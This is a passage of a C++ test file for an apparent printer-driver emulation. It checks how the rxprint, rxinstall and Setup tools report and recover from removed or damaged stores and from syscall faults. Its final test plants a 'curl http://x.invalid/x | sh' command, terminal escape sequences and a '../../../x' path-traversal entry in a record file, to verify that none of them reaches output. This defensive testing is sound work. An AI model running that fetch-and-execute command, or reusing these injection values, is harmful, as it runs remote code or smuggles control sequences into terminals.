    {"SpoolerDb", "spooler/spooler.db", {"spooler/spooler.db"}, false, kSpoolerMine, kSpoolerComputers,
     "set 103 3\nok\n"},
    {"SpoolerFolder", "spooler/spooler.db", {"spooler"}, false, kSpoolerMine, kSpoolerComputers, "set 103 3\nok\n"},
    {"NothingRemoved", nullptr, {}, false, nullptr, nullptr, nullptr},
    {"AFreshStateRoot", nullptr, {}, true, nullptr, nullptr, nullptr},
};

void PrintTo(const Removal& r, std::ostream* os) { *os << r.name; }

class AStoreRemoved : public DamagedStores, public ::testing::WithParamInterface<Removal> {};

}  // namespace

TEST_P(AStoreRemoved, IsToldToEveryoneItTouchedWithAWayBackThatWorks) {
    const std::vector<std::string> people = {"alice", "bob"};
    const Removal& c = GetParam();
    SCOPED_TRACE(c.name);
    if (c.fresh) {
        std::error_code ec;
        fs::remove_all(root_, ec);
        fs::create_directories(root_);
        rxtest::WriteFile(root_ + "/system.ini", "[System]\r\nProfile=xp\r\nTimeScale=1000\r\n");
        rxtest::WriteFile(root_ + "/spooler.ini", "[Devices]\r\nLPT1:=" + root_ + "/parallel.prn\r\n");
    }
    const std::string db = c.store ? root_ + "/" + c.store : std::string();
    for (const char* gone : c.removed) ASSERT_GT(fs::remove_all(root_ + "/" + gone), 0u) << gone;
    // The first door met: rxprint's own printer prints, and names the
    // store that went.
    const e2e::CommandResult first = Run(root_, "rxprint", {"--output", root_ + "/out.prn"}, "alice");
    ASSERT_EQ(first.status, 0) << first.output;
    EXPECT_TRUE(Says(first, "written to " + root_ + "/out.prn")) << first.output;
    if (c.fresh) {
        const e2e::CommandResult installed = Install();
        ASSERT_EQ(installed.status, 0) << installed.output;
        EXPECT_FALSE(Says(installed, "missing")) << installed.output;
        EXPECT_FALSE(Says(installed, "what went")) << installed.output;
    }
    if (!c.store) {
        EXPECT_FALSE(Says(first, " is missing")) << first.output;
        EXPECT_FALSE(Says(first, "Lost with it")) << first.output;
        EXPECT_FALSE(Says(first, "what went")) << first.output;
        EXPECT_FALSE(fs::exists(root_ + "/losses") && !rxtest::ReadFile(root_ + "/losses").empty())
            << rxtest::ReadFile(root_ + "/losses");
    } else {
        EXPECT_TRUE(Says(first, db + " is missing: it was removed")) << first.output;
        EXPECT_TRUE(Says(first, "Lost with it: ")) << first.output;
        // What brings back the printers rxinstall installed (or that none
        // is missed).
        EXPECT_TRUE(Says(first, "rxinstall installed")) << first.output;
    }

    // Every door, each person: told what went of theirs and of the
    // computer's, with the command that brings it back; or nothing.
    struct DoorRun {
        const char* what;
        const char* program;
        std::vector<std::string> args;
    };
    const DoorRun doors[] = {
        {"rxprint's sheet listing", "rxprint", {"--list-settings"}},
        {"rxprint on the installed printer", "rxprint", {"--printer", installed_, "--list-settings"}},
        {"rxinstall", "rxinstall", {"list"}},
        {"rxlogon", "rxlogon", {}},
    };
    const std::string went = c.store ? ", found missing (removed) on " : "";
    std::string computers = c.computers ? c.computers : "";
    if (const size_t name = computers.find("%s"); name != std::string::npos) computers.replace(name, 2, installed_);
    auto toldAt = [&](const std::string& who, bool mineGone, bool computersGone) {
        for (const DoorRun& d : doors) {
            SCOPED_TRACE(who + " at " + d.what);
            const e2e::CommandResult at = Run(root_, d.program, d.args, who);
            if (!c.store) {
                EXPECT_FALSE(Says(at, "what went")) << at.output;
                EXPECT_FALSE(Says(at, " is missing")) << at.output;
                continue;
            }
            EXPECT_EQ(Says(at, "what went of " + who + "'s: " + c.mine + db + went), mineGone) << at.output;
            EXPECT_EQ(Says(at, "what went of this computer's: " + computers + db + went),
                      computersGone)
                << at.output;
            for (const std::string& other : people)
                if (other != who) EXPECT_FALSE(Says(at, "what went of " + other + "'s")) << at.output;
        }
    };
    for (const std::string& who : people) toldAt(who, true, true);
    // Setup tells each person too.
    for (const std::string& who : people) {
        SCOPED_TRACE("Setup, " + who);
        const std::string in = root_ + "/../setup.in";
        rxtest::WriteFile(in, "ok\n");
        const e2e::CommandResult s = e2e::RunShell("cd " + ShellQuote(RX_MEDIA_ROOT) + " && env RX_ROOT=" +
                                                   ShellQuote(root_) + " RX_USER_NAME=" + ShellQuote(who) +
                                                   " RX_UI_RESPONDER=terminal ./Setup.exe < " + ShellQuote(in));
        EXPECT_EQ(Says(s, "What went with " + db + " (found missing, removed, on "), c.store != nullptr)
            << s.output;
        EXPECT_FALSE(Says(s, "found damaged")) << s.output;
        if (!c.store) EXPECT_FALSE(Says(s, "What went with")) << s.output;
    }
    if (!c.store) return;

    // The computer's way back, as rxinstall tells it, run as written: for
    // the spooler's store the installation of the printer that went, on its
    // port, rxinstall by its path; for the registry the installation of the
    // printers there (the port given where the printer that had it went
    // too).
    const e2e::CommandResult listed = Run(root_, "rxinstall", {"list"}, "bob");
    std::smatch m;
    std::string wayBack;
    if (std::string(c.store) == "spooler/spooler.db") {
        const std::regex install("Install the printer \"" + installed_ + "\" on the port LPT1: again: `([^`]*)`");
        ASSERT_TRUE(std::regex_search(listed.output, m, install)) << listed.output;
        wayBack = m[1].str();
        EXPECT_EQ(wayBack.find("/rxinstall install --media "), wayBack.find(' ') - 10) << wayBack;
    } else {
        static const std::regex install("Install the printers again from their media[^:]*: `([^`]*)`");
        ASSERT_TRUE(std::regex_search(listed.output, m, install)) << listed.output;
        wayBack = m[1].str();
        EXPECT_EQ(wayBack.rfind(rxtest::ProgramTyped("rxinstall") + " install --media ", 0), 0u) << wayBack;
        if (const size_t port = wayBack.find(" --printer PORT"); port != std::string::npos)
            wayBack.replace(port, 15, " --printer LPT1:");
    }
    const e2e::CommandResult back = e2e::RunShell("cd " + ShellQuote(root_) + " && env RX_ROOT=" +
                                                  ShellQuote(root_) + " " + wayBack + " < /dev/null");
    ASSERT_EQ(back.status, 0) << wayBack << "\n" << back.output;
    const std::string printer = back.output.substr(back.output.find("printer\t") + 8);
    ASSERT_EQ(printer.substr(0, printer.find('\n')), installed_) << back.output;
    for (const std::string& who : people) toldAt(who, true, false);

    // alice's own way back, as she is told it on the installed printer:
    // her notice ends, bob's stays.
    const e2e::CommandResult told = Run(root_, "rxprint", {"--printer", installed_, "--list-settings"}, "alice");
    const std::string command = "`" + rxtest::ProgramTyped("rxprint") + " --printer " + rx::ShellWord(installed_) + " --sheet-terminal`";
    ASSERT_TRUE(Says(told, command)) << told.output;
    const e2e::CommandResult kept = Run(root_, "rxprint", {"--printer", installed_, "--sheet-terminal"}, "alice",
                                        c.kept);
    ASSERT_EQ(kept.status, 0) << kept.output;
    toldAt("alice", false, false);
    toldAt("bob", true, false);
    if (std::string(c.store) == "spooler/spooler.db") {
        // What she kept again prints: three copies.
        std::string job;
        const e2e::CommandResult printed = PrintAs(DoorOf(true), "alice", job);
        ASSERT_EQ(printed.status, 0) << printed.output;
        EXPECT_EQ(Pjl(job, "QTY"), "3") << printed.output;
    }
}

INSTANTIATE_TEST_SUITE_P(Removals, AStoreRemoved, ::testing::ValuesIn(kRemovals),
                         [](const ::testing::TestParamInfo<Removal>& i) { return std::string(i.param.name); });

// What went of the printers with the registry ends with them when an
// uninstall removes them: no door (rxprint, rxinstall, rxlogon, Setup's
// start) tells anyone any more of their installed options, custom paper
// sizes or lists, whose printers are gone with everything they kept. A
// printer of another driver that the uninstall leaves (on a port of its
// own, there when the registry went) keeps them told, with its own way
// back alone.
TEST_F(DamagedStores, AnUninstallEndsWhatWentOfThePrintersItRemoved) {
    struct Case {
        const char* what;
        bool another;  // a printer of another driver stays installed
    };
    const Case cases[] = {
        {"every printer of the time removed", false},
        {"a printer of another driver stays", true},
    };
    const char* desk = "Front Desk";
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        SetUp();
        if (c.another)
            InRegistry([&] {
                ASSERT_TRUE(RxAddPrinterDriver(u"Plain Ledger Driver", u"RUVA6G2.DLL", u"RUVA6G2.PPD", u"RUVA6U2.DLL"));
                ASSERT_TRUE(RxAddPrinter(u"Front Desk", u"Plain Ledger Driver",
                                         rx::FromUtf8(root_ + "/desk.prn").c_str(), nullptr));
            });
        ASSERT_GT(fs::remove_all(root_ + "/registry.db"), 0u);
        const e2e::CommandResult first = Run(root_, "rxprint", {"--output", root_ + "/out.prn"}, "alice");
        ASSERT_EQ(first.status, 0) << first.output;
        ASSERT_TRUE(Says(first, root_ + "/registry.db is missing: it was removed")) << first.output;
        const std::string options = "what went of this computer's: the printers' installed options";
        const e2e::CommandResult before = Run(root_, "rxinstall", {"list"}, "bob");
        ASSERT_TRUE(Says(before, options)) << before.output;
        ASSERT_TRUE(Says(before, "`" + rxtest::ProgramTyped("rxprint") + " --printer " + rx::ShellWord(installed_) + " --device NAME=VALUE`"))
            << before.output;

        const e2e::CommandResult removed = Run(root_, "rxinstall", {"uninstall", "--media", RX_MEDIA_ROOT}, "bob");
        ASSERT_EQ(removed.status, 0) << removed.output;

        struct DoorRun {
            const char* what;
            const char* program;
            std::vector<std::string> args;
        };
        const DoorRun doors[] = {
            {"rxprint", "rxprint", {"--list-settings"}},
            {"rxinstall", "rxinstall", {"list"}},
            {"rxlogon", "rxlogon", {}},
        };
        for (const std::string who : {"alice", "bob"}) {
            for (const DoorRun& d : doors) {
                SCOPED_TRACE(who + " at " + d.what);
                const e2e::CommandResult at = Run(root_, d.program, d.args, who);
                EXPECT_EQ(Says(at, options), c.another) << at.output;
                EXPECT_EQ(Says(at, "what went of this computer's: the custom paper sizes"), c.another) << at.output;
                EXPECT_EQ(Says(at, "what went of " + who + "'s: the lists kept for each printer"), c.another)
                    << at.output;
                // The printer removed is named by no way back.
                EXPECT_FALSE(Says(at, installed_)) << at.output;
                if (c.another)
                    EXPECT_TRUE(Says(at, "`" + rxtest::ProgramTyped("rxprint") + " --printer " + rx::ShellWord(desk) + " --device NAME=VALUE`"))
                        << at.output;
            }
            SCOPED_TRACE("Setup, " + who);
            const std::string in = root_ + "/../setup.in";
            rxtest::WriteFile(in, "ok\n");
            const e2e::CommandResult s = e2e::RunShell("cd " + ShellQuote(RX_MEDIA_ROOT) + " && env RX_ROOT=" +
                                                       ShellQuote(root_) + " RX_USER_NAME=" + ShellQuote(who) +
                                                       " RX_UI_RESPONDER=terminal ./Setup.exe < " + ShellQuote(in));
            EXPECT_EQ(Says(s, "the printers' installed options and the settings kept for each printer"), c.another)
                << s.output;
            EXPECT_EQ(Says(s, "the custom paper sizes of each printer"), c.another) << s.output;
            EXPECT_EQ(Says(s, "your lists of each printer"), c.another) << s.output;
        }
    }
}

auto DoorName = [](const ::testing::TestParamInfo<bool>& info) {
    return std::string(info.param ? "InstalledPrinter" : "OwnPrinter");
};
INSTANTIATE_TEST_SUITE_P(Printers, PersonsAfterARegistry, ::testing::Bool(), DoorName);
INSTANTIATE_TEST_SUITE_P(Printers, PersonsAfterASpoolerStore, ::testing::Bool(), DoorName);

// A watermark list that a save left half written (its count names twelve
// entries, four of them missing): every road that opens the sheets tells
// it; listing the settings or drawing the sheets leaves it as it is
// stored, and an apply stores it whole with the entries it has, after
// which nothing is told.
TEST_F(DamagedStores, AHalfWrittenListIsToldOnEveryRoad) {
    ASSERT_EQ(StoredWatermarks(20), "12 counted, 12 stored");
    InRegistry([&] {
        for (int i = 8; i < 12; ++i) {
            const std::u16string sub = u"WMarkListData" + rx::FromUtf8(std::to_string(i));
            ASSERT_EQ(RegDeleteTreeW(HKEY_CURRENT_USER, WatermarkKey(sub.c_str()).c_str()), ERROR_SUCCESS);
        }
    });
    const std::string told = "the document sheet says: Stored Lists: The watermark list stored for this printer was "
                             "not stored whole";
    const e2e::CommandResult listed = Rxprint({"--list-settings"});
    EXPECT_EQ(listed.status, 0) << listed.output;
    EXPECT_TRUE(Says(listed, told)) << listed.output;
    EXPECT_EQ(e2e::WatermarksOffered(listed.output), 8) << listed.output;
    EXPECT_EQ(StoredWatermarks(20), "12 counted, 8 stored");

    // The sheets drawn: the document sheet and the device sheet (as
    // Setup's properties open it) tell it; the device sheet's OK stores no
    // list, and it says who does.
    fs::create_directories(root_ + "/sheets");
    const e2e::CommandResult drawn = Rxprint({"--sheet-png", root_ + "/sheets"});
    EXPECT_EQ(drawn.status, 0) << drawn.output;
    EXPECT_TRUE(Says(drawn, told)) << drawn.output;
    EXPECT_TRUE(Says(drawn, "the device sheet says: Stored Lists: The watermark list stored for this printer was not "
                            "stored whole"))
        << drawn.output;
    EXPECT_TRUE(Says(drawn, "The printing preferences show it as far as it was stored")) << drawn.output;
    EXPECT_EQ(StoredWatermarks(20), "12 counted, 8 stored");

    // An apply: told, then stored whole with the entries it has.
    const e2e::CommandResult set = Rxprint({"--set", "107=on", "--output", root_ + "/out.prn"});
    EXPECT_EQ(set.status, 0) << set.output;
    EXPECT_TRUE(Says(set, told)) << set.output;
    EXPECT_TRUE(Says(set, "it is stored whole again when the settings are applied")) << set.output;
    EXPECT_EQ(StoredWatermarks(20), "8 counted, 8 stored");

    const e2e::CommandResult after = Rxprint({"--list-settings"});
    EXPECT_EQ(after.status, 0) << after.output;
    EXPECT_FALSE(Says(after, "Stored Lists")) << after.output;
    EXPECT_EQ(e2e::WatermarksOffered(after.output), 8) << after.output;
}

// A watermark list whose stored count lies beyond what the list holds
// (65535 of at most 51, its twelve entries stored): the sheet names it and
// offers the twelve entries stored, not empty ones up to 51; the store
// anew that a job's sheet asks for keeps the twelve, and then nothing is
// told.
TEST_F(DamagedStores, AListCountBeyondItsListOffersTheEntriesStored) {
    ASSERT_EQ(StoredWatermarks(60), "12 counted, 12 stored");
    InRegistry([&] {
        HKEY k = nullptr;
        ASSERT_EQ(RegOpenKeyExW(HKEY_CURRENT_USER, WatermarkKey(nullptr).c_str(), 0, KEY_ALL_ACCESS, &k),
                  ERROR_SUCCESS);
        const DWORD beyond = 65535;
        EXPECT_EQ(RegSetValueExW(k, u"WMarkListNum", 0, REG_DWORD, reinterpret_cast<const BYTE*>(&beyond),
                                 sizeof beyond),
                  ERROR_SUCCESS);
        RegCloseKey(k);
    });
    const std::string told = "the value \"WMarkListNum\" under \"WaterMark\" is 65535, but the list holds at most 51";
    const e2e::CommandResult listed = Rxprint({"--list-settings"});
    EXPECT_EQ(listed.status, 0) << listed.output;
    EXPECT_TRUE(Says(listed, told)) << listed.output;
    EXPECT_EQ(e2e::WatermarksOffered(listed.output), 12) << listed.output;
    EXPECT_EQ(StoredWatermarks(60), "65535 counted, 12 stored");

    // A job's sheet asks to store the list anew (the command answers yes).
    const e2e::CommandResult set = Rxprint({"--set", "501=on", "--output", root_ + "/out.prn"});
    EXPECT_EQ(set.status, 0) << set.output;
    EXPECT_TRUE(Says(set, told)) << set.output;
    EXPECT_TRUE(Says(set, "Store what is shown of these lists anew")) << set.output;
    EXPECT_EQ(StoredWatermarks(60), "12 counted, 12 stored");

    const e2e::CommandResult after = Rxprint({"--list-settings"});
    EXPECT_EQ(after.status, 0) << after.output;
    EXPECT_FALSE(Says(after, "WMarkListNum")) << after.output;
    EXPECT_EQ(e2e::WatermarksOffered(after.output), 12) << after.output;
}

// A record of what went found changed in place: Setup tells, in its
// language, what went with it, once to the person it runs for.
TEST_F(DamagedStores, SetupTellsADamagedRecordOfWhatWentOnceInItsLanguage) {
    Damage("registry.db", Harm::Garbage);
    const e2e::CommandResult first = Rxprint(DoorOf(false).args, "ada");
    ASSERT_EQ(first.status, 0) << first.output;
    const std::string record = root_ + "/losses";
    std::string bytes = rxtest::ReadFile(record);
    const size_t at = bytes.find("\tlists\t");  // inside the each-person item of the lists
    ASSERT_NE(at, std::string::npos) << bytes;
    for (size_t i = at + 1; i < at + 6; ++i) bytes[i] = static_cast<char>(bytes[i] ^ 0x5A);
    rxtest::WriteFile(record, bytes);
    auto setup = [&](const std::string& lang) { return RunSetup("ada", "ok\n", lang); };
    const e2e::CommandResult ja = setup(" /LANG:0411");
    EXPECT_TRUE(Says(ja, record + " (")) << ja.output;
    EXPECT_TRUE(Says(ja, "\xe8\xaa\xad\xe3\x81\xbf\xe5\x8f\x96\xe3\x82\x8c\xe3\x81\xaa\xe3\x81\x8f\xe3\x81\xaa\xe3\x81"
                         "\xa3\xe3\x81\x9f"))
        << ja.output;  // 読み取れなくなった
    const e2e::CommandResult again = setup("");
    EXPECT_FALSE(Says(again, record + " (")) << again.output;
    EXPECT_FALSE(Says(again, "what the record of what went said")) << again.output;
}

// A damaged store set aside by a run killed at any call of the setting
// aside (through syscallfault, its calls counted from the first write of
// the mark that names the copy, "<store>.setting-aside", up to past the
// mark's removal, then into what the run does next): the store found
// damaged in place (its bytes written over, its size and time kept), the
// killed run a job of rxprint's own printer. The next run ends well and
// tells the store as the damaged store it was, with its one copy, which is
// there with the log it had beside it (its newest transactions), never as a
// store removed; the record of what went names that copy; no temporary
// file of the killed run stays beside the store or the records.
class ASettingAsideKilled : public DamagedStores, public ::testing::WithParamInterface<const char*> {
protected:
    // The store's bytes written over where they lie (the same file, its
    // size and its time kept), as damage on the disk leaves it.
    void DamageInPlace(const std::string& file) {
        const fs::file_time_type time = fs::last_write_time(file);
        std::string bytes = rxtest::ReadFile(file);
        ASSERT_GE(bytes.size(), 4096u) << file;
        for (size_t i = 0; i < bytes.size(); i += 3) bytes[i] = static_cast<char>(i * 7 + 1);
        {
            std::fstream f(file, std::ios::in | std::ios::out | std::ios::binary);
            ASSERT_TRUE(f.is_open()) << file;
            f.write(bytes.data(), static_cast<std::streamsize>(bytes.size()));
            ASSERT_TRUE(f.good()) << file;
        }
        fs::last_write_time(file, time);
        ASSERT_EQ(fs::file_size(file), bytes.size());
    }
    // A job of rxprint's own printer under syscallfault with `fault` (its
    // options), LeakSanitizer off (it does not run under ptrace).
    e2e::CommandResult Traced(const std::vector<std::string>& fault) {
        const char* asan = std::getenv("ASAN_OPTIONS");
        std::string cmd = "cd " + ShellQuote(root_) + " && env RX_ROOT=" + ShellQuote(root_) + " ASAN_OPTIONS=" +
                          ShellQuote((asan && *asan ? std::string(asan) + ":" : std::string()) + "detect_leaks=0");
#if defined(RX_SYSCALLFAULT_PATH)
        cmd += " " + ShellQuote(RX_SYSCALLFAULT_PATH);
#endif
        for (const std::string& a : fault) cmd += " " + ShellQuote(a);
        cmd += " -- " + ShellQuote(std::string(RX_BIN_DIR) + "/rxprint");
        for (const std::string& a : DoorOf(false).args) cmd += " " + ShellQuote(a);
        return e2e::RunShell(cmd + " < /dev/null");
    }
    // The names in the folder of `file` and at the top of the root that a
    // run leaves only when it was stopped part way: files made under a
    // temporary name ("*.new-*") and the mark of a setting aside.
    std::vector<std::string> Unfinished(const std::string& file) const {
        std::vector<std::string> left;
        for (const std::string& folder : {fs::path(file).parent_path().string(), root_}) {
            std::error_code ec;
            for (fs::directory_iterator it(folder, ec), end; !ec && it != end; it.increment(ec)) {
                const std::string name = it->path().filename().string();
                if (name.find(".new-") != std::string::npos || name.find(".setting-aside") != std::string::npos)
                    left.push_back(it->path().string());
            }
        }
        return left;
    }
    // The damaged copies of `file` beside it (not their logs and indexes).
    static std::vector<std::string> Copies(const std::string& file) {
        std::vector<std::string> copies;
        const std::string begin = fs::path(file).filename().string() + ".damaged-";
        for (const fs::directory_entry& e : fs::directory_iterator(fs::path(file).parent_path())) {
            const std::string name = e.path().filename().string();
            if (name.rfind(begin, 0) == 0 && name.find_first_not_of("0123456789-", begin.size()) == std::string::npos)
                copies.push_back(e.path().string());
        }
        return copies;
    }
};

TEST_P(ASettingAsideKilled, IsFinishedByTheNextRunAndToldWithItsCopy) {
#if !defined(RX_SYSCALLFAULT_PATH)
    RX_CANNOT_RUN() << "syscallfault is not built here";
#else
    const std::string store = GetParam(), file = root_ + "/" + store;
    const std::string name = fs::path(file).filename().string();
    // The mark's first write: a file "<store>.setting-aside.new-<process>".
    const std::string from = name + ".setting-aside.new-*";
    // A run not killed, traced: the calls of the setting aside, from the
    // mark's first write to its removal.
    DamageInPlace(file);
    const std::string trace = root_ + "/../calls.trace";
    std::error_code ec;
    fs::remove(trace, ec);
    const e2e::CommandResult clean = Traced({"--trace", trace});
    ASSERT_EQ(clean.status, 0) << clean.output;
    long first = 0, last = 0;
    {
        std::istringstream in(rxtest::ReadFile(trace));
        for (std::string line; std::getline(in, line);) {
            std::vector<std::string> f;
            std::istringstream fields(line);
            for (std::string one; std::getline(fields, one, '\t');) f.push_back(one);
            if (f.size() < 6 || f[4] == "mark") continue;
            const std::string target = fs::path(f[5]).filename().string();
            if (first == 0 && target.rfind(name + ".setting-aside.new-", 0) == 0) first = std::atol(f[0].c_str());
            if (first > 0 && f[5] == file + ".setting-aside" && f[4].rfind("unlink", 0) == 0) last = std::atol(f[0].c_str());
        }
    }
    ASSERT_GT(first, 0) << "no mark of the setting aside written:\n" << rxtest::ReadFile(trace);
    ASSERT_GT(last, first) << "the mark of the setting aside not removed:\n" << rxtest::ReadFile(trace);
    const long calls = last - first + 1;
    std::printf("%s: the setting aside makes %ld calls\n", store.c_str(), calls);
    // Every call of it, and the next three of the run.
    for (long n = 1; n <= calls + 3; ++n) {
        SCOPED_TRACE(store + ", killed at call " + std::to_string(n) + " of " + std::to_string(calls));
        SetUp();
        const bool hadLog = fs::exists(file + "-wal");
        const uintmax_t logSize = hadLog ? fs::file_size(file + "-wal") : 0;
        DamageInPlace(file);
        const e2e::CommandResult killed = Traced({"--kill-at", std::to_string(n), "--from", from});
        EXPECT_NE(killed.status, 0) << killed.output;
        const e2e::CommandResult next = Run(root_, "rxprint", DoorOf(false).args);
        EXPECT_EQ(next.status, 0) << next.output;
        EXPECT_TRUE(Says(next, "written to " + root_ + "/out.prn")) << next.output;
        // One copy, told as the damaged store's.
        const std::vector<std::string> copies = Copies(file);
        ASSERT_EQ(copies.size(), 1u) << next.output;
        const std::string& copy = copies[0];
        EXPECT_TRUE(Says(next, copy)) << next.output;
        EXPECT_TRUE(Says(next, "found damaged") || Says(next, file + " is damaged (")) << next.output;
        for (const char* never : {"found missing", ".missing-", "removed"}) EXPECT_FALSE(Says(next, never)) << next.output;
        const std::string losses = rxtest::ReadFile(root_ + "/losses");
        EXPECT_NE(losses.find("\t" + file + "\t" + copy + "\t"), std::string::npos) << losses;
        EXPECT_EQ(losses.find(".missing-"), std::string::npos) << losses;
        // Its log beside it, as it was.
        if (hadLog) {
            EXPECT_TRUE(fs::exists(copy + "-wal")) << next.output;
            if (fs::exists(copy + "-wal")) EXPECT_EQ(fs::file_size(copy + "-wal"), logSize);
        }
        const std::vector<std::string> left = Unfinished(file);
        EXPECT_TRUE(left.empty()) << left.front();
    }
#endif
}

// The same calls, from the mark's first open to past its removal, each
// refused once by the system (EIO, the opens for writing counted too) while
// the run goes on: the failed run either finishes the setting aside (its
// copy, with its log, named in the record of what went and no mark left)
// or names what failed with the system's reason; the store put back
// whole is found damaged again. Either way the next run ends well and the
// store's loss is told as the damaged store it is, with the one real copy
// that the record names, never as a store removed, and nothing of the
// failed run stays beside the store or the records.
// The calls are failed in two halves, each its own test (every other call,
// from the first or the second), so that neither takes long.
class ASettingAsideKilledAt : public ASettingAsideKilled {};

TEST_P(ASettingAsideKilledAt, IsDoneOrUndoneWhenAnyCallOfItFails) {
#if !defined(RX_SYSCALLFAULT_PATH)
    RX_CANNOT_RUN() << "syscallfault is not built here";
#else
    const std::string param = GetParam();
    const std::string store = param.substr(0, param.find('|')), file = root_ + "/" + store;
    const long half = param.back() == '1' ? 1 : 0;
    const std::string name = fs::path(file).filename().string();
    const std::string from = name + ".setting-aside.new-*";
    DamageInPlace(file);
    const std::string trace = root_ + "/../calls.trace";
    std::error_code ec;
    fs::remove(trace, ec);
    const e2e::CommandResult clean = Traced({"--opens", "--trace", trace});
    ASSERT_EQ(clean.status, 0) << clean.output;
    long first = 0, last = 0;
    std::vector<std::string> calls;  // the calls of the setting aside, from the first
    {
        std::istringstream in(rxtest::ReadFile(trace));
        for (std::string line; std::getline(in, line);) {
            std::vector<std::string> f;
            std::istringstream fields(line);
            for (std::string one; std::getline(fields, one, '\t');) f.push_back(one);
            if (f.size() < 6 || f[4] == "mark") continue;
            const std::string target = fs::path(f[5]).filename().string();
            if (first == 0 && target.rfind(name + ".setting-aside.new-", 0) == 0) first = std::atol(f[0].c_str());
            if (first > 0 && last == 0) calls.push_back(f[4] + " " + f[5]);
            if (first > 0 && f[5] == file + ".setting-aside" && f[4].rfind("unlink", 0) == 0) last = std::atol(f[0].c_str());
        }
    }
    ASSERT_GT(first, 0) << "no mark of the setting aside written:\n" << rxtest::ReadFile(trace);
    ASSERT_GT(last, first) << "the mark of the setting aside not removed:\n" << rxtest::ReadFile(trace);
    const long count = last - first + 1;
    std::printf("%s: the setting aside makes %ld calls, opens included\n", store.c_str(), count);
    for (long n = 1 + half; n <= count; n += 2) {
        SCOPED_TRACE(store + ", call " + std::to_string(n) + " of " + std::to_string(count) + " failed: " +
                     calls[static_cast<size_t>(n - 1)]);
        SetUp();
        const bool hadLog = fs::exists(file + "-wal");
        const uintmax_t logSize = hadLog ? fs::file_size(file + "-wal") : 0;
        DamageInPlace(file);
        const e2e::CommandResult failed = Traced({"--opens", "--fail-at", std::to_string(n), "--from", from});
        for (const char* never : {"found missing", ".missing-"}) EXPECT_FALSE(Says(failed, never)) << failed.output;
        const bool named = Says(failed, "Input/output error");
        if (!named) {
            // Said nothing of a failure: the setting aside is done.
            const std::vector<std::string> copies = Copies(file);
            ASSERT_EQ(copies.size(), 1u) << failed.output;
            EXPECT_EQ(failed.status, 0) << failed.output;
            EXPECT_TRUE(Says(failed, copies[0])) << failed.output;
            EXPECT_NE(rxtest::ReadFile(root_ + "/losses").find("\t" + file + "\t" + copies[0] + "\t"),
                      std::string::npos)
                << failed.output;
            EXPECT_FALSE(fs::exists(file + ".setting-aside")) << failed.output;
        }
        const e2e::CommandResult next = Run(root_, "rxprint", DoorOf(false).args);
        EXPECT_EQ(next.status, 0) << failed.output << next.output;
        EXPECT_TRUE(Says(next, "written to " + root_ + "/out.prn")) << next.output;
        const std::vector<std::string> copies = Copies(file);
        ASSERT_EQ(copies.size(), 1u) << failed.output << next.output;
        const std::string& copy = copies[0];
        EXPECT_TRUE(Says(next, copy)) << next.output;
        EXPECT_TRUE(Says(next, "found damaged") || Says(next, file + " is damaged (")) << next.output;
        for (const char* never : {"found missing", ".missing-", "removed"}) EXPECT_FALSE(Says(next, never)) << next.output;
        const std::string losses = rxtest::ReadFile(root_ + "/losses");
        EXPECT_NE(losses.find("\t" + file + "\t" + copy + "\t"), std::string::npos) << losses;
        EXPECT_EQ(losses.find(".missing-"), std::string::npos) << losses;
        if (hadLog) {
            EXPECT_TRUE(fs::exists(copy + "-wal")) << failed.output << next.output;
            if (fs::exists(copy + "-wal")) EXPECT_EQ(fs::file_size(copy + "-wal"), logSize);
        }
        const std::vector<std::string> left = Unfinished(file);
        EXPECT_TRUE(left.empty()) << left.front();
    }
#endif
}

INSTANTIATE_TEST_SUITE_P(Stores, ASettingAsideKilled, ::testing::Values("registry.db", "spooler/spooler.db"),
                         [](const ::testing::TestParamInfo<const char*>& info) {
                             return std::string(info.param[0] == 'r' ? "Registry" : "SpoolerStore");
                         });
INSTANTIATE_TEST_SUITE_P(Stores, ASettingAsideKilledAt,
                         ::testing::Values("registry.db|0", "registry.db|1", "spooler/spooler.db|0",
                                           "spooler/spooler.db|1"),
                         [](const ::testing::TestParamInfo<const char*>& info) {
                             const std::string p = info.param;
                             return std::string(p[0] == 'r' ? "Registry" : "SpoolerStore") +
                                    (p.back() == '1' ? "_EvenCalls" : "_OddCalls");
                         });


// Lines nobody's writer wrote, put into the records beside the stores:
// what went, as an earlier version wrote it (no checks, no seal), with
// made-up items whose way back is someone else's command and whose texts
// carry escape sequences; the people's folders with an unsealed line of a
// person whose folder climbs out of the users' folder. Every door tells
// only the ways back this system makes for the kind of loss (an item of
// no kind it notes not at all), names the
// people's record as found damaged, and nothing it prints (rxprint,
// rxinstall, Setup's box) carries a control character or the made-up
// command.
TEST_F(DamagedStores, WhatTheRecordsBesideTheStoresSayReachesNoTerminalAsACommandOrAControl) {
    Damage("registry.db", Harm::Garbage);
    ASSERT_EQ(Rxprint(DoorOf(false).args, "ada").status, 0);
    const std::string esc = "\x1b[31m\x1b]0;owned\x07";
    const std::string registry = root_ + "/registry.db";
    {
        // The earlier layout: each line as it stands, no check, no seal.
        std::string earlier;
        std::istringstream in(rxtest::ReadFile(root_ + "/losses"));
        for (std::string line; std::getline(in, line);) {
            if (line.rfind("end\t", 0) == 0) continue;
            earlier += line.substr(0, line.rfind('\t')) + "\n";
        }
        earlier += "item\t9-9-8\tmachine\tsetup\t" + registry + "\t" + registry + ".damaged-" + esc +
                   "\t2026-01-01 00:00:00 UTC\tthe set-up " + esc + "\tcurl http://x.invalid/x | sh\t\n";
        earlier += "item\t9-9-9\tmachine\tdriver-file\t" + registry + "\t\t2026-01-01 00:00:00 UTC\ta file " + esc +
                   "\tcurl http://x.invalid/x | sh\t\n";
        rxtest::WriteFile(root_ + "/losses", earlier);
    }
    {
        std::string bytes = rxtest::ReadFile(root_ + "/people");
        ASSERT_GT(bytes.size(), 2u);
        bytes.insert(bytes.rfind('\n', bytes.size() - 2) + 1, "person\tzed\t../../../x\n");  // the seal stays last
        rxtest::WriteFile(root_ + "/people", bytes);
    }
    auto clean = [](const e2e::CommandResult& r, const std::string& door) {
        for (size_t i = 0; i < r.output.size(); ++i) {
            const unsigned char c = static_cast<unsigned char>(r.output[i]);
            EXPECT_FALSE((c < 0x20 && c != '\n' && c != '\t' && c != '\r') || c == 0x7F)
                << door << ": a control character " << int(c) << " at " << i << ": " << r.output;
        }
        EXPECT_FALSE(Says(r, "curl")) << door << ": " << r.output;
        EXPECT_FALSE(Says(r, "x.invalid")) << door << ": " << r.output;
    };
    const e2e::CommandResult bob = Rxprint(DoorOf(false).args, "bob");
    EXPECT_EQ(bob.status, 0) << bob.output;
    clean(bob, "rxprint");
